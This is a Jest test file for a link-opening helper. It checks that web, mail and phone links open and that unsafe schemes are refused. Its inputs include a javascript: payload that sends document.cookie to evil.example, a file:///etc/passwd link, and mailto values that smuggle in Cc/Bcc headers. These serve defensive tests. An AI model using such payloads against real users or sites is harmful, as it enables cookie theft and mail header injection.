import { openURL } from './linking';
import { linkAddress, mailtoLink, openLink, openLinkOnTap, phoneLink } from './openLink';

jest.mock('./linking', () => ({ openURL: jest.fn(async () => undefined) }));

let log: jest.SpyInstance;
beforeEach(() => {
  jest.mocked(openURL).mockClear();
  log = jest.spyOn(console, 'log').mockImplementation(() => undefined);
});
afterEach(() => log.mockRestore());

describe('the link opener', () => {
  test.each([
    ['https://club.example/satzung', 'https://club.example/satzung'],
    ['http://club.example', 'http://club.example'],
    ['  HTTPS://club.example ', 'HTTPS://club.example'],
    ['mailto:info@club.example', 'mailto:info@club.example'],
    ['tel:+49 30 1234', 'tel:+49 30 1234'],
    ['tel://+49 30 1234', 'tel://+49 30 1234'],
    ['//a.example/x', 'https://a.example/x'],
    ['a.example', 'https://a.example'],
    ['www.club.example/a?b=1', 'https://www.club.example/a?b=1'],
    ['javascript:alert(1)', null],
    [' JavaScript:alert(1)', null],
    ['data:text/html,<script>alert(1)</script>', null],
    ['file:///etc/passwd', null],
    ['about:blank', null],
    ['intent://scan/#Intent;scheme=zxing;end', null],
    ['', null],
    ['   ', null],
  ])('%p opens %p', async (address, opened) => {
    await openLink(address);
    if (opened === null) expect(openURL).not.toHaveBeenCalled();
    else expect(openURL).toHaveBeenCalledWith(opened);
  });

  test.each([undefined, null, 42, { href: 'https://a.example' }])(
    '%p is no address: nothing opens',
    async (address) => {
      await openLink(address);
      expect(openURL).not.toHaveBeenCalled();
    },
  );

  test('a refused scheme is logged, without the rest of the address', async () => {
    await openLink('javascript:fetch("https://evil.example/?c="+document.cookie)');
    expect(log).toHaveBeenCalledWith('Link not opened: "javascript:" is no web, mail or phone address');
    expect(JSON.stringify(log.mock.calls)).not.toContain('cookie');
  });

  test('on a tap, a link the phone cannot open is only logged', async () => {
    jest.mocked(openURL).mockRejectedValueOnce(new Error('no app'));
    openLinkOnTap('mailto:x@example.com');
    await Promise.resolve();
    await Promise.resolve();
    expect(log).toHaveBeenCalledWith('Error:', expect.any(Error));
  });

  test('what a description link means', () => {
    expect(['https://a.example', '//a.example', 'a.example'].map(linkAddress)).toEqual([
      'https://a.example',
      'https://a.example',
      'https://a.example',
    ]);
  });
});

describe('mail and phone links', () => {
  test.each([
    ['info@club.example', 'mailto:info@club.example'],
    ['x@y.z?cc=evil@evil.example', 'mailto:x@y.z%3Fcc%3Devil@evil.example'],
    ['x@y.z&bcc=evil@evil.example', 'mailto:x@y.z%26bcc%3Devil@evil.example'],
    ['a b@c.d\r\nBcc: e@f.g', 'mailto:a%20b@c.d%0D%0ABcc%3A%20e@f.g'],
    ['', 'mailto:'],
  ])('the address %p gives %p', (address, link) => {
    expect(mailtoLink(address)).toBe(link);
  });

  test.each([
    ['android', 'tel://+49 30 1234'],
    ['ios', 'tel:+49 30 1234'],
    ['web', 'tel:+49 30 1234'],
  ])('on %s a number dials as %s', (os, link) => {
    expect(phoneLink('+49 30 1234', os)).toBe(link);
  });
});
